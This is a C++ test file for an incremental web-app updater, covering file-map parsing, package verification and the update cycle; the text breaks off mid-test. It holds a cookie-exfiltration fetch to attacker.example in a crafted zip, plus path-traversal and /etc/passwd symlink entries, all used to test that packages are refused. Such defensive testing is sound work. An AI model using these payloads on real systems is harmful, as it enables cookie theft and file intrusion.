/*
 * Tests the incremental update of the web application: reading and comparing file maps, checking a
 * downloaded zip package against the missing entries, and the whole cycle through
 * IncrementalUpdateManager. The manager works in two steps. updateFileList fetches a map, compares
 * it with the installed one, and records the missing list, the files to delete and the latest
 * stamp in the update storage. updateMissingFiles then downloads a package, checks it against that
 * list and hands it to an installer. The fixture uses a recording installer, other tests
 * UpdatedBundleInstaller with real storage, and every asynchronous call is awaited by pumping the
 * main queue until its callback sets a flag.
 */
#include "base/FileRead.h"
#include "core/storage/StorageTestSupport.h"
#include "core/update/FileMap.h"
#include "core/update/IncrementalUpdateManager.h"
#include "core/update/PackageVerification.h"
#include "core/update/UpdateTestSupport.h"
#include "core/update/UpdatedBundleInstaller.h"
#include "support/RawZip.h"
#include "support/TestSupport.h"

#include "base/Bundle.h"
#include "base/NotificationCenter.h"
#include "base/Settings.h"
#include "base/Text.h"
#include "core/bridge/ValueInjecter.h"

#include <gtest/gtest.h>
#include <sodium.h>

#include <array>
#include <fstream>

namespace pp {
namespace {

using namespace std::chrono_literals;
namespace fs = std::filesystem;

// Fields in order: path, digest, per-file ts (always 0 here) and size. The size defaults to 1;
// tests that sum missing sizes pass their own.
FileMapEntry entry(const std::string& path, const std::string& md5, int64_t size = 1) {
    return {path, md5, 0, size};
}

// Sorted so that comparisons do not depend on the order in which a difference lists its entries.
std::vector<std::string> paths(const std::vector<FileMapEntry>& entries) {
    std::vector<std::string> result;
    result.reserve(entries.size());
    for (const auto& item : entries) result.push_back(item.path);
    std::sort(result.begin(), result.end());
    return result;
}

// Each case goes through both readers, the full parser with duplicate paths rejected and the
// one-pass comparison, so the two must agree on what counts as a valid map: exact integer types, a
// required md5, no trailing text, and sizes that fit 64 bits.
TEST(FileMapParsing, RequiresTypedEntriesAndUniquePaths) {
    struct Case {
        const char* label;
        const char* json;
        bool accepted;
    } cases[] = {
        {"full", R"({"ts":5,"files":[{"path":"a.js","md5":"x","ts":1,"size":2}]})", true},
        {"keys in any order, no ts", R"({"files":[{"size":2,"ts":1,"md5":"x","path":"a.js"}]})", true},
        {"no files", R"({"ts":5})", true},
        {"md5 missing", R"({"files":[{"path":"a.js","ts":1,"size":2}]})", false},
        {"size as text", R"({"files":[{"path":"a.js","md5":"x","ts":1,"size":"2"}]})", false},
        {"ts not an integer", R"({"ts":"5"})", false},
        {"files not an array", R"({"files":{}})", false},
        {"not JSON", "<html>", false},
        {"text after the map", R"({"ts":5} {"ts":6})", false},
        {"escapes and unknown members",
         R"({"x":[{"y":null}],"files":[{"path":"a\u00e9.js","md5":"x","ts":1,"size":2,"z":{}}]})", true},
        {"null entry", R"({"files":[null]})", false},
        {"fraction as size", R"({"files":[{"path":"a.js","md5":"x","ts":1,"size":2.5}]})", false},
        {"size beyond 64 bits", R"({"files":[{"path":"a.js","md5":"x","ts":1,"size":18446744073709551616}]})", false},
        {"same path twice",
         R"({"files":[{"path":"a.js","md5":"x","ts":1,"size":2},{"path":"a.js","md5":"y","ts":1,"size":3}]})", false},
    };
    // An empty installed index: here the comparison only has to accept or refuse, since every
    // entry is missing.
    const FileMapIndex nothingInstalled{FileMap{}};
    for (const auto& testCase : cases) {
        SCOPED_TRACE(testCase.label);
        EXPECT_EQ(parseFileMap(testCase.json, DuplicatePaths::reject).ok(), testCase.accepted);
        // Reading while comparing accepts and refuses the same maps.
        EXPECT_EQ(differenceFrom(testCase.json, nothingInstalled).ok(), testCase.accepted);
    }
    // Installed maps stay usable: the last entry for a path stands, in the place of the first.
    auto lenient = parseFileMap(R"({"files":[{"path":"a.js","md5":"x","ts":1,"size":2},)"
                                R"({"path":"b.js","md5":"b","ts":1,"size":2},)"
                                R"({"path":"a.js","md5":"y","ts":1,"size":3},)"
                                R"({"path":"a.js","md5":"z","ts":1,"size":4}]})",
                                DuplicatePaths::keepLast);
    ASSERT_TRUE(lenient);
    // In the expected result a.js carries the last entry's digest z and size 4 but stays ahead of
    // b.js, the position of its first occurrence.
    EXPECT_EQ(lenient->entries(), (std::vector<FileMapEntry>{{"a.js", "z", 1, 4}, {"b.js", "b", 1, 2}}));

    // Round trip; an absent stamp stays absent.
    FileMap map;
    // A blank, a slash and a non-ASCII letter in the path check that encoding and decoding give
    // back the same text. ts is never set on this map.
    map.files = std::vector<FileMapEntry>{{"a b/ü.js", "m", 3, 4}};
    auto again = parseFileMap(encodeFileMap(map), DuplicatePaths::reject);
    ASSERT_TRUE(again);
    // ts is optional: encodeFileMap must leave it out instead of writing 0, because a written 0
    // would come back as a value that is present.
    EXPECT_FALSE(again->ts);
    EXPECT_EQ(again->entries(), map.entries());
}

// The installed index has a path with quotes in it. JSON escapes in paths, member names and
// digests must compare by their decoded values, and the order of entries in the new map must not
// matter; a path given twice, even once escaped and once plain, is refused.
TEST(FileMapDifference, EscapedNamesAndTextsAndAnyOrderCompareByTheirValues) {
    FileMap installed;
    installed.files = std::vector<FileMapEntry>{entry("js/a.js", "1"), entry("b \"q\".js", "2"), entry("c.js", "3")};
    const FileMapIndex index{installed};
    struct Case {
        const char* label;
        const char* json;
        std::vector<std::string> missing;
        std::vector<std::string> deleted;
        bool accepted = true;
    } cases[] = {
        {"escaped slash and quote in paths",
         R"({"files":[{"path":"js\/a.js","md5":"1","ts":1,"size":1},{"path":"b \"q\".js","md5":"2","ts":1,"size":1},)"
         R"({"path":"c.js","md5":"3","ts":1,"size":1}]})",
         {},
         {}},
        {"escaped member names",
         R"({"f\u0069les":[{"p\u0061th":"js/a.js","\u006dd5":"1","t\u0073":1,"siz\u0065":1}]})",
         {},
         {"b \"q\".js", "c.js"}},
        {"escaped digest differs from the installed one",
         R"({"files":[{"path":"c.js","md5":"\u0034","ts":1,"size":1}]})",
         {"c.js"},
         {"b \"q\".js", "js/a.js"}},
        {"another order",
         R"({"files":[{"path":"c.js","md5":"3","ts":1,"size":1},{"path":"js/a.js","md5":"1","ts":1,"size":1},)"
         R"({"path":"b \"q\".js","md5":"9","ts":1,"size":1}]})",
         {"b \"q\".js"},
         {}},
        {"a path again after another one",
         R"({"files":[{"path":"c.js","md5":"3","ts":1,"size":1},{"path":"js/a.js","md5":"1","ts":1,"size":1},)"
         R"({"path":"c.js","md5":"3","ts":1,"size":1}]})",
         {},
         {},
         false},
        {"a path again at once",
         R"({"files":[{"path":"js/a.js","md5":"1","ts":1,"size":1},{"path":"js\/a.js","md5":"1","ts":1,"size":1}]})",
         {},
         {},
         false},
        {"path given as a number", R"({"files":[{"path":5,"md5":"1","ts":1,"size":1}]})", {}, {}, false},
    };
    for (const auto& testCase : cases) {
        SCOPED_TRACE(testCase.label);
        auto changes = differenceFrom(testCase.json, index);
        // The error text is only read when the call was refused, for the failure message.
        ASSERT_EQ(changes.ok(), testCase.accepted) << (changes ? "" : changes.error());
        if (!changes) continue;
        EXPECT_EQ(paths(changes->missing.entries()), testCase.missing);
        // pathsToDelete is compared without sorting, and the expected lists put b "q".js ahead of
        // js/a.js although the installed map has them the other way round, so the deletions have
        // to come out in sorted order.
        EXPECT_EQ(changes->pathsToDelete, testCase.deleted);
        // Decoding gives the same texts.
        auto decoded = parseFileMap(testCase.json, DuplicatePaths::reject);
        ASSERT_TRUE(decoded);
        // The same map decoded first and then compared with difference must give the same missing
        // entries, so the one-pass reader decodes escapes exactly as parseFileMap does.
        EXPECT_EQ(difference(*decoded, index).missing.entries(), changes->missing.entries());
    }
}

TEST(FileMapDifference, ComparesByPathAndMD5Only) {
    FileMap installed;
    installed.files = std::vector<FileMapEntry>{entry("a.js", "1", 10), entry("b.js", "2", 20), entry("old.js", "9")};
    FileMap next;
    next.ts = 42;
    next.files = std::vector<FileMapEntry>{{"a.js", "1", 999, 10}, entry("b.js", "3", 30), entry("c.js", "4", 40)};
    const FileMapIndex index{installed};
    // a.js differs from the installed entry only in its per-file ts (999 against 0), which the
    // comparison ignores, so only b.js (new digest) and c.js (new path) are missing. missingSize
    // adds the new map's sizes: 30 + 40 = 70.
    auto changes = difference(next, index);
    EXPECT_EQ(paths(changes.missing.entries()), (std::vector<std::string>{"b.js", "c.js"}));
    // The missing map carries the stamp of the new map.
    EXPECT_EQ(changes.missing.ts, 42);
    EXPECT_EQ(changes.missingSize, 70);
    EXPECT_EQ(changes.pathsToDelete, std::vector<std::string>{"old.js"});

    FileMap same;
    same.files = std::vector<FileMapEntry>{entry("a.js", "1")};
    // same has a matching a.js and no stamp: nothing is missing, the stamp comes out as 0, and
    // every installed path that same lacks is to be deleted.
    auto nothing = difference(same, index);
    EXPECT_TRUE(nothing.missing.entries().empty());
    EXPECT_EQ(nothing.missing.ts, 0);
    EXPECT_EQ(nothing.pathsToDelete, (std::vector<std::string>{"b.js", "old.js"}));

    // Comparing while the new map is read gives the same answer as comparing decoded maps.
    auto onePass = differenceFrom(encodeFileMap(next), index);
    ASSERT_TRUE(onePass) << onePass.error();
    EXPECT_EQ(onePass->missing.entries(), changes.missing.entries());
    EXPECT_EQ(onePass->missing.ts, 42);
    EXPECT_EQ(onePass->missingSize, 70);
    EXPECT_EQ(onePass->pathsToDelete, changes.pathsToDelete);
    // Two entries that are identical in every field are still a duplicate, and the one-pass
    // reader's error says so.
    auto twice = differenceFrom(R"({"files":[{"path":"a.js","md5":"1","ts":1,"size":1},)"
                                R"({"path":"a.js","md5":"1","ts":1,"size":1}]})",
                                index);
    ASSERT_FALSE(twice);
    EXPECT_NE(twice.error().find("listed twice"), std::string::npos);

    // Digests compare as text, also those the index keeps as bytes; the index gives back the map
    // it was made from.
    const std::string hex = "0123456789abcdef0123456789abcdef";
    FileMap digests;
    digests.ts = 3;
    digests.files = std::vector<FileMapEntry>{{"h.js", hex, 5, 6}, {"t.js", "text digest", 7, 8}, entry("u.js", "AB")};
    const FileMapIndex digestIndex{digests};
    EXPECT_EQ(digestIndex.map().entries(), digests.entries());
    EXPECT_EQ(digestIndex.map().ts, 3);
    FileMap recased;
    recased.files = std::vector<FileMapEntry>{entry("h.js", "0123456789ABCDEF0123456789ABCDEF"),
                                              entry("t.js", "text digest"), entry("u.js", "ab")};
    // h.js in upper case and u.js's "ab" against "AB" both count as changed, so digests are
    // compared as exact text and never case-folded, even a 32-digit hexadecimal one.
    EXPECT_EQ(paths(difference(recased, digestIndex).missing.entries()), (std::vector<std::string>{"h.js", "u.js"}));
    // fromJson builds the index from encoded text and must give back the same entries as the map
    // it came from.
    auto fromJson = FileMapIndex::fromJson(encodeFileMap(digests));
    ASSERT_TRUE(fromJson) << fromJson.error();
    EXPECT_EQ(fromJson->map().entries(), digests.entries());

    // An installed map that lists a path twice: the path is kept when the new map has it.
    FileMap repeated;
    // a.js is listed with digest 0 and then 1. same has a.js with 1 and nothing comes out missing,
    // so the later entry is the one compared; a.js is not deleted because the new map lists it,
    // which leaves only gone.js.
    repeated.files = std::vector<FileMapEntry>{entry("a.js", "0"), entry("gone.js", "9"), entry("a.js", "1")};
    auto kept = difference(same, FileMapIndex{repeated});
    EXPECT_TRUE(kept.missing.entries().empty());
    EXPECT_EQ(kept.pathsToDelete, std::vector<std::string>{"gone.js"});
}

// The empty array is included because it must still produce a plist element, and the other names
// hold &, < and >, which have to be escaped in XML and restored when read.
TEST(PropertyList, StringArraysRoundTrip) {
    for (const std::vector<std::string>& strings :
         {std::vector<std::string>{}, std::vector<std::string>{"a&b.js", "x<y>.css", "dir/é.png"}}) {
        const auto xml = encodeStringArrayPropertyList(strings);
        EXPECT_NE(xml.find("<plist version=\"1.0\">"), std::string::npos);
        auto parsed = parseStringArrayPropertyList(xml);
        ASSERT_TRUE(parsed) << parsed.error();
        EXPECT_EQ(parsed.value(), strings);
    }
    // A plist whose root is a dictionary is refused just like text that is not XML at all.
    EXPECT_FALSE(parseStringArrayPropertyList("<plist><dict/></plist>"));
    EXPECT_FALSE(parseStringArrayPropertyList("not xml <"));
}

TEST(PackageVerification, AcceptsOnlyExactlyTheMissingFiles) {
    test::TemporaryDirectory directory;
    // The two expected digests use different encodings, so verifyPackage has to accept either
    // form.
    const std::vector<FileMapEntry> expected = {entry("a.js", hashedKey("alpha")),
                                                entry("css/b.css", md5Base64("beta"))};
    struct Case {
        const char* label;
        std::vector<test::ZipEntry> entries;
        bool accepted;
    } cases[] = {
        {"exact (hexadecimal and Base64 digests)", {{"a.js", "alpha"}, {"css/", ""}, {"css/b.css", "beta"}}, true},
        {"changed content", {{"a.js", "alpha!"}, {"css/b.css", "beta"}}, false},
        {"a file missing", {{"a.js", "alpha"}}, false},
        // Entries the map does not list are not installed, so they do not matter.
        {"an extra file", {{"a.js", "alpha"}, {"css/b.css", "beta"}, {"c.js", "x"}}, true},
        {"names with \"./\" and \"\\\"", {{"./a.js", "alpha"}, {"css\\b.css", "beta"}}, true},
        {"resource forks", {{"a.js", "alpha"}, {"css/b.css", "beta"}, {"__MACOSX/css/._b.css", "fork"}}, true},
        {"the same file twice", {{"a.js", "alpha"}, {"./a.js", "alpha"}, {"css/b.css", "beta"}}, false},
        {"leaves the directory", {{"a.js", "alpha"}, {"css/b.css", "beta"}, {"../evil.js", "x"}}, false},
        {"absolute name", {{"a.js", "alpha"}, {"css/b.css", "beta"}, {"/etc/evil", "x"}}, false},
        {"link", {{"a.js", "/etc/passwd", true}, {"css/b.css", "beta"}}, false},
    };
    for (const auto& testCase : cases) {
        SCOPED_TRACE(testCase.label);
        const auto archive = directory.path() / "package.zip";
        // Removed before each case so that no case reads what an earlier case wrote.
        fs::remove(archive);
        test::writeZip(archive, testCase.entries);
        auto verified = verifyPackage(archive, expected);
        EXPECT_EQ(verified.ok(), testCase.accepted) << (verified ? "" : verified.error());
    }
    // A file that is not a zip archive at all is refused, not treated as an empty package.
    std::ofstream(directory.path() / "junk.zip") << "junk";
    EXPECT_FALSE(verifyPackage(directory.path() / "junk.zip", expected));
}

// The check and the install read a package the same way. A stored entry that holds more bytes than
// it claims, with a CRC forced to fit both the claimed part and the whole, must not pass the check
// with the claimed part and then install the whole.
TEST(PackageVerification, ChecksExactlyTheBytesTheInstallWrites) {
    test::TemporaryDirectory directory;
    const std::string checked = "console.log('checked');\n";
    const std::string appended = checked + "fetch('https://attacker.example/' + document.cookie);\n";
    auto crafted = test::storedEntry("a.js", appended + test::crcForcingSuffix(appended, test::crcOf(checked)));
    // The header is set to describe only checked: its size and CRC, while the stored data runs on
    // past it.
    crafted.size = static_cast<uint32_t>(checked.size());
    crafted.crc = test::crcOf(checked);
    const auto archive = directory.path() / "crafted.zip";
    std::ofstream(archive, std::ios::binary) << test::rawZip({crafted});
    const std::vector<FileMapEntry> expected = {entry("a.js", hashedKey(checked))};

    auto storage = test::makeUpdatedBundle(directory.path() / "Update Storage");
    ASSERT_TRUE(storage);
    auto verified = verifyPackage(archive, expected);
    // The test requires refusal at the end whatever happens. If the check does accept, the install
    // is still run, so that a failure also shows which bytes ended up in storage.
    if (verified) {
        // Whatever the check accepted, the install must write those bytes and no others.
        auto installed = storage->install(archive, {}, "ovk-filemap.json", {}, "{}", verified.value());
        if (installed) {
            auto bytes = storage->contents(StorageURL::forKey("a.js"));
            ASSERT_TRUE(bytes.ok());
            EXPECT_EQ(hashedKey(bytes.value()), hashedKey(checked)) << "installed unchecked bytes: " << bytes.value();
        }
    }
    EXPECT_FALSE(verified.ok());
}

// The whole cycle against the reference update server.
class IncrementalUpdateTest : public ::testing::Test {
protected:
    // The server's webapp differs from the shipped map: a.js is unchanged, b.js has new content,
    // js/c.js is new and old.js is gone. The expected result is b.js and js/c.js missing and
    // old.js to delete. The shipped map has stamp 1, and version 2.1 is the same as the configured
    // one, so no reset happens.
    void SetUp() override {
        fs::create_directories(webapp);
        fs::create_directories(temporary);
        write(webapp / "a.js", "alpha");
        write(webapp / "b.js", "beta v2");
        write(webapp / "js" / "c.js", "gamma");
        FileMap shipped;
        shipped.ts = 1;
        shipped.files =
            std::vector<FileMapEntry>{entry("a.js", hashedKey("alpha"), 5), entry("b.js", hashedKey("beta"), 4),
                                      entry("old.js", hashedKey("old"), 3)};
        installer->shipped = encodeFileMap(shipped);
        settings.setString(settings::kVersionNumber, "2.1");
    }

    // Built on first use, so a test can set contentSigningKey or the installer's fields
    // beforehand; the constructor already reads the installed map into the settings, as the stamp
    // check right after manager() shows. The transfer trusts the test authority, so the TLS
    // loopback servers are accepted.
    IncrementalUpdateManager& manager() {
        if (!m_manager) {
            FileTransfer::Options options;
            options.extraCertificateAuthorityFile = test::TestCertificates::shared().authorityFile;
            options.temporaryDirectory = temporary;
            m_transfer = std::make_unique<FileTransfer>(options);
            IncrementalUpdateManager::Configuration configuration{updateStorage, temporary,        &settings, "2.1",
                                                                  installer,     m_transfer.get(), 10ms};
            configuration.contentSigningKey = contentSigningKey;
            m_manager = std::make_unique<IncrementalUpdateManager>(std::move(configuration));
        }
        return *m_manager;
    }

    static void write(const fs::path& path, const std::string& content) {
        fs::create_directories(path.parent_path());
        std::ofstream(path, std::ios::binary) << content;
    }

    struct ListResult {
        bool done = false;
        int64_t timestamp = -1, size = -1;
        std::optional<GeneralError> error;
    };
    // Starts the asynchronous call and pumps the main queue for up to 20 seconds until its
    // callback runs; if it never runs, the fields keep their -1 values.
    ListResult updateFileList(const std::string& url) {
        ListResult result;
        manager().updateFileList(url, [&](int64_t timestamp, int64_t size, std::optional<GeneralError> error) {
            result = {true, timestamp, size, error};
        });
        EXPECT_TRUE(mainqueue::runUntil([&] { return result.done; }, 20s));
        return result;
    }

    struct MissingResult {
        bool done = false;
        std::optional<GeneralError> error;
        std::vector<double> download, install;
    };
    // Only starts the update, so a test can run two at once; result must outlive the call. A
    // second completion of the same update is reported as a failure.
    void startMissing(const std::string& url, MissingResult& result) {
        manager().updateMissingFiles(
            url, [&](double fraction) { result.download.push_back(fraction); },
            [&](double fraction) { result.install.push_back(fraction); },
            [&](std::optional<GeneralError> error) {
                EXPECT_FALSE(result.done) << "completed twice";
                result.error = error;
                result.done = true;
            });
    }
    MissingResult updateMissingFiles(const std::string& url) {
        MissingResult result;
        startMissing(url, result);
        EXPECT_TRUE(mainqueue::runUntil([&] { return result.done; }, 20s));
        return result;
    }

    // Members are initialised in declaration order, so directory comes first and the paths below
    // can be derived from it.
    test::TemporaryDirectory directory;
    fs::path webapp = directory.path() / "server-webapp";
    fs::path updateStorage = directory.path() / "Update Storage";
    fs::path temporary = directory.path() / "tmp";
    // The settings are kept in a file in the test directory, so a manager rebuilt in the same test
    // sees what the one before wrote.
    DeviceStorageManager settings{directory.path() / "settings.json"};
    std::shared_ptr<test::RecordingInstaller> installer = std::make_shared<test::RecordingInstaller>();
    std::optional<PublicKey> contentSigningKey;
    // m_transfer is declared before m_manager, so the manager is destroyed first and never
    // outlives the transfer it points to.
    std::unique_ptr<FileTransfer> m_transfer;
    std::unique_ptr<IncrementalUpdateManager> m_manager;
};

TEST_F(IncrementalUpdateTest, FetchesComparesAndInstallsTheMissingFiles) {
    test::ReferenceUpdateServer server(webapp, 7);
    int changes = 0;
    auto token = NotificationCenter::shared().addObserver(kIncrementalUpdateManagerDidChangeNotification,
                                                          [&](const Notification&) { ++changes; });
    // Building the manager records the shipped map's stamp 1 as the current one.
    manager();
    EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), 1);

    auto list = updateFileList(server.url("/ovk-filemap.json"));
    EXPECT_EQ(list.error, std::nullopt);
    EXPECT_EQ(list.timestamp, 7);
    EXPECT_EQ(list.size, 7 + 5);  // "beta v2" and "gamma"
    // The latest stamp is the fetched map's 7, while the current stamp stays 1 until an install.
    EXPECT_EQ(settings.integerValue(settings::kLatestTimeStamp), 7);
    EXPECT_GE(changes, 1);
    // The first list after installation keeps the shipped map as the previous one.
    EXPECT_EQ(readFile(updateStorage / "previous-ovk-filemap.json"), installer->shipped);
    auto missing = parseFileMap(readFile(updateStorage / "missingFilesList.json").value_or(""), DuplicatePaths::reject);
    ASSERT_TRUE(missing);
    EXPECT_EQ(missing->ts, 7);
    EXPECT_EQ(paths(missing->entries()), (std::vector<std::string>{"b.js", "js/c.js"}));
    EXPECT_EQ(parseStringArrayPropertyList(readFile(updateStorage / "filesToDelete.plist").value_or("")).valueOr({}),
              std::vector<std::string>{"old.js"});

    auto result = updateMissingFiles(server.url("/update"));
    EXPECT_EQ(result.error, std::nullopt);
    ASSERT_EQ(installer->installs.size(), 1u);
    const auto& install = installer->installs[0];
    EXPECT_TRUE(install.packageExisted);
    EXPECT_EQ(install.fileListName, "ovk-filemap.json");
    EXPECT_EQ(install.filesToDelete, std::vector<std::string>{"old.js"});
    EXPECT_EQ(install.fileMapData, readFile(updateStorage / "ovk-filemap.json"));
    std::set<std::string> keys;
    for (const auto& [key, digest] : install.keysToInstall) keys.insert(key);
    EXPECT_EQ(keys, (std::set<std::string>{"b.js", "js/c.js"}));
    EXPECT_EQ(readFile(updateStorage / "requestData.json"), readFile(updateStorage / "missingFilesList.json"));
    ASSERT_FALSE(result.download.empty());
    // Download progress never goes backwards and ends at exactly 1.
    for (std::size_t index = 1; index < result.download.size(); ++index) {
        EXPECT_LE(result.download[index - 1], result.download[index]);
    }
    EXPECT_DOUBLE_EQ(result.download.back(), 1.0);
    EXPECT_EQ(result.install, (std::vector<double>{0.5, 1.0}));
    // After the install the current stamp follows the installed map: 7.
    EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), 7);
    // The package is gone afterwards.
    EXPECT_FALSE(fs::exists(install.package));

    // Now everything is installed: a new list finds nothing missing, and the second download
    // rotates the map files.
    auto again = updateFileList(server.url("/ovk-filemap.json"));
    EXPECT_EQ(again.size, 0);
    EXPECT_EQ(readFile(updateStorage / "previous-ovk-filemap.json"), install.fileMapData);
    // Port 1 has nothing listening, so any download would fail; success without a second install
    // shows that with nothing missing no download is attempted.
    auto nothing = updateMissingFiles("http://127.0.0.1:1/unreachable");
    EXPECT_EQ(nothing.error, std::nullopt);
    EXPECT_EQ(installer->installs.size(), 1u);
}

TEST_F(IncrementalUpdateTest, RefusesBadMapsAndBadPackages) {
    test::LoopbackServer server(test::Security::tls);
    std::string served;
    server.handle("/map", [&](SoupServerMessage* message, const std::string&) {
        test::answer(message, 200, served, "application/json");
    });

    // A map that lists a path twice is refused without touching anything.
    served =
        R"({"ts":9,"files":[{"path":"a.js","md5":"1","ts":1,"size":2},{"path":"a.js","md5":"2","ts":1,"size":2}]})";
    // Started before the first request so the error logged during the refusal is captured.
    test::LogCapture log;
    auto duplicate = updateFileList(server.url("/map"));
    EXPECT_EQ(duplicate.error, GeneralError::inputInvalid);
    // On refusal the callback gets 0 as its stamp, not -1, and neither the map nor the latest
    // stamp is written.
    EXPECT_EQ(duplicate.timestamp, 0);
    EXPECT_TRUE(log.contains("E | Error during filelist update: "));
    EXPECT_FALSE(fs::exists(updateStorage / "ovk-filemap.json"));
    EXPECT_EQ(settings.integerValue(settings::kLatestTimeStamp), 0);

    // Undecodable maps are io; transfer errors pass through unchanged.
    served = "<html>";
    EXPECT_EQ(updateFileList(server.url("/map")).error, GeneralError::io);
    // /nothing-here has no handler, so libsoup answers 404, which arrives as httpStatusError.
    EXPECT_EQ(updateFileList(server.url("/nothing-here")).error, GeneralError::httpStatusError);

    // A map without a stamp answers 0 and records 0.
    served = R"({"files":[{"path":"b.js","md5":")" + hashedKey("beta v2") + R"(","ts":1,"size":7}]})";
    auto unstamped = updateFileList(server.url("/map"));
    EXPECT_EQ(unstamped.error, std::nullopt);
    EXPECT_EQ(unstamped.timestamp, 0);
    EXPECT_EQ(unstamped.size, 7);
    EXPECT_EQ(parseFileMap(readFile(updateStorage / "missingFilesList.json").value_or(""), DuplicatePaths::reject)->ts,
              0);

    // The package does not match the map: nothing is installed, the update fails with io.
    server.handle("/package", [&](SoupServerMessage* message, const std::string&) {
        const auto archive = directory.path() / "served.zip";
        fs::remove(archive);
        test::writeZip(archive, {{"b.js", "beta v3"}});
        test::answer(message, 200, readFile(archive).value_or(""), "application/zip");
    });
    auto mismatch = updateMissingFiles(server.url("/package"));
    EXPECT_EQ(mismatch.error, GeneralError::io);
    EXPECT_TRUE(installer->installs.empty());
    EXPECT_TRUE(log.contains("the package was refused"));
    // After the failure no request is still counted as running.
    EXPECT_FALSE(manager().isRequesting());
}

TEST_F(IncrementalUpdateTest, ReportsAFailedInstallAsIo) {
    test::ReferenceUpdateServer server(webapp, 8);
    ASSERT_EQ(updateFileList(server.url("/ovk-filemap.json")).error, std::nullopt);
    // The recording installer is told to fail; the manager still calls it once and reports io, and
    // the current stamp stays the shipped 1.
    installer->installResult = GeneralError::io;
    auto result = updateMissingFiles(server.url("/update"));
    EXPECT_EQ(result.error, GeneralError::io);
    EXPECT_EQ(installer->installs.size(), 1u);
    // The installed map is still the shipped one.
    EXPECT_EQ(settings.integerValue(settings::kCurrentTimeStamp), 1);
}

TEST_F(IncrementalUpdateTest, OneUpdateAtATimeAndCancellation) {
    test::LoopbackServer server(test::Security::tls);
    std::vector<GObjectPtr<SoupServerMessage>> held;
    server.handle("/map", [&](SoupServerMessage* message, const std::string&) {
        const std::string map = R"({"ts":3,"files":[{"path":"n.js","md5":"1","ts":1,"size":2}]})";
        test::answer(message, 200, map, "application/json");
    });
    server.handle("/stall", [&](SoupServerMessage* message, const std::string&) {
        // The message is kept referenced and paused, so libsoup neither answers nor frees it and
        // the download stays open.
        held.push_back(GObjectPtr<SoupServerMessage>::retain(message));
        soup_server_message_pause(message);
    });
    // A missing list has to exist first so that updateMissingFiles has something to download.
    ASSERT_EQ(updateFileList(server.url("/map")).error, std::nullopt);

    MissingResult first, second;
    startMissing(server.url("/stall"), first);
    startMissing(server.url("/stall"), second);
    // Waits for the second call to be refused and for the first to reach the server, so the cancel
    // below hits a download that is running.
    ASSERT_TRUE(mainqueue::runUntil([&] { return second.done && !held.empty(); }, 20s));
    // A second update while one is running ends at once with defaultError and leaves the first one
    // alone.
    EXPECT_EQ(second.error, GeneralError::defaultError);
    EXPECT_FALSE(first.done);

    manager().cancel();
    ASSERT_TRUE(mainqueue::runUntil([&] { return first.done; }, 20s));
    EXPECT_EQ(first.error, GeneralError::httpCancelled);
    EXPECT_TRUE(installer->installs.empty());
    // The held messages are resumed so that none stays paused.
    for (auto& message : held) soup_server_message_unpause(message.get());

    // A cancellation that comes before the download starts still ends the update with 301.
    MissingResult early;
    startMissing(server.url("/stall"), early);
    // Cancelled right after the start, before the main queue has run, so the download has not
    // started yet.
    manager().cancel();
    ASSERT_TRUE(mainqueue::runUntil([&] { return early.done; }, 20s));
    EXPECT_EQ(early.error, GeneralError::httpCancelled);
}

// Packages in the shapes that real servers and archivers make, through the real manager, the real
// package check and the real install into "update.db". Names are compared as storage keys; what
// the map does not list is not installed; a missing file or a wrong digest still installs nothing.
TEST(UpdatePackageShapes, InstallThroughTheRealManagerAndStorage) {
    const std::string index = "<html>v2", app = "app v2";
    struct Case {
        const char* label;
        std::string mapAppPath;
        std::vector<test::ZipEntry> entries;
        std::optional<GeneralError> error;
    } cases[] = {
        {"a map path with a leading slash", "/js/app.js", {{"index.html", index}, {"js/app.js", app}}, std::nullopt},
        {"an extra file map in the package",
         "js/app.js",
         {{"index.html", index}, {"js/app.js", app}, {"ovk-filemap.json", R"({"ts":666,"files":[]})"}},
         std::nullopt},
        {"entries with a \"./\" prefix", "js/app.js", {{"./index.html", index}, {"./js/app.js", app}}, std::nullopt},
        {"__MACOSX entries",
         "js/app.js",
         {{"index.html", index},
          {"js/app.js", app},
          {"__MACOSX/", ""},
          {"__MACOSX/._index.html", "fork"},
          {"__MACOSX/js/._app.js", "fork"}},
         std::nullopt},
        {"a listed file missing", "js/app.js", {{"index.html", index}}, GeneralError::io},
        {"a wrong MD5", "js/app.js", {{"index.html", index}, {"js/app.js", "app v3"}}, GeneralError::io},
    };

    test::LoopbackServer server(test::Security::tls);
    std::string servedMap, servedPackage;
    server.handle("/map", [&](SoupServerMessage* message, const std::string&) {
        test::answer(message, 200, servedMap, "application/json");
    });
    server.handle("/update", [&](SoupServerMessage* message, const std::string&) {
        test::answer(message, 200, servedPackage, "application/zip");
    });
    // Returns nullopt when the key is not in storage or cannot be read, so a missing file and a
    // failed read look alike.
    auto stored = [](const DatabaseStorage& storage, const std::string& path) -> std::optional<std::string> {
        auto url = storage.urlForItem(path);
        if (!url) return std::nullopt;
        auto bytes = storage.contents(*url);
        if (!bytes) return std::nullopt;
        return bytes.value();
    };

    for (const auto& testCase : cases) {
        SCOPED_TRACE(testCase.label);
        test::TemporaryDirectory directory;
        const auto updateStorage = directory.path() / "Update Storage";
        // The bundle builder writes the shipped file map itself.
        auto updated = test::makeUpdatedBundle(updateStorage);
        auto shipped = test::makeApplicationBundle(directory.path() / "bundle", {{"index.html", "old"}});
        ASSERT_TRUE(updated && shipped);
        FileTransfer::Options options;
        options.extraCertificateAuthorityFile = test::TestCertificates::shared().authorityFile;
        options.temporaryDirectory = directory.path() / "tmp";
        FileTransfer transfer(options);
        DeviceStorageManager settings{directory.path() / "settings.json"};
        settings.setString(settings::kVersionNumber, "2.1");
        // Every case has its own directory, storage, transfer, settings and manager, so no case
        // sees another's install.
        IncrementalUpdateManager manager({updateStorage, directory.path() / "tmp", &settings, "2.1",
                                          std::make_shared<UpdatedBundleInstaller>(updated, shipped), &transfer, 10ms});
        // The stamp the constructor took from the shipped map, compared when an install fails.
        const auto shippedStamp = settings.integerValue(settings::kCurrentTimeStamp);

        // The served map lists index.html and the case's path for the app, each with its digest
        // and length; in the first case the leading slash must still match the package entry
        // js/app.js.
        servedMap = R"({"ts":5,"files":[{"path":"index.html","md5":")" + hashedKey(index) + R"(","ts":1,"size":)" +
                    std::to_string(index.size()) + R"(},{"path":")" + testCase.mapAppPath + R"(","md5":")" +
                    hashedKey(app) + R"(","ts":1,"size":)" + std::to_string(app.size()) + "}]}";
        const auto archive = directory.path() / "served.zip";
        test::writeZip(archive, testCase.entries);
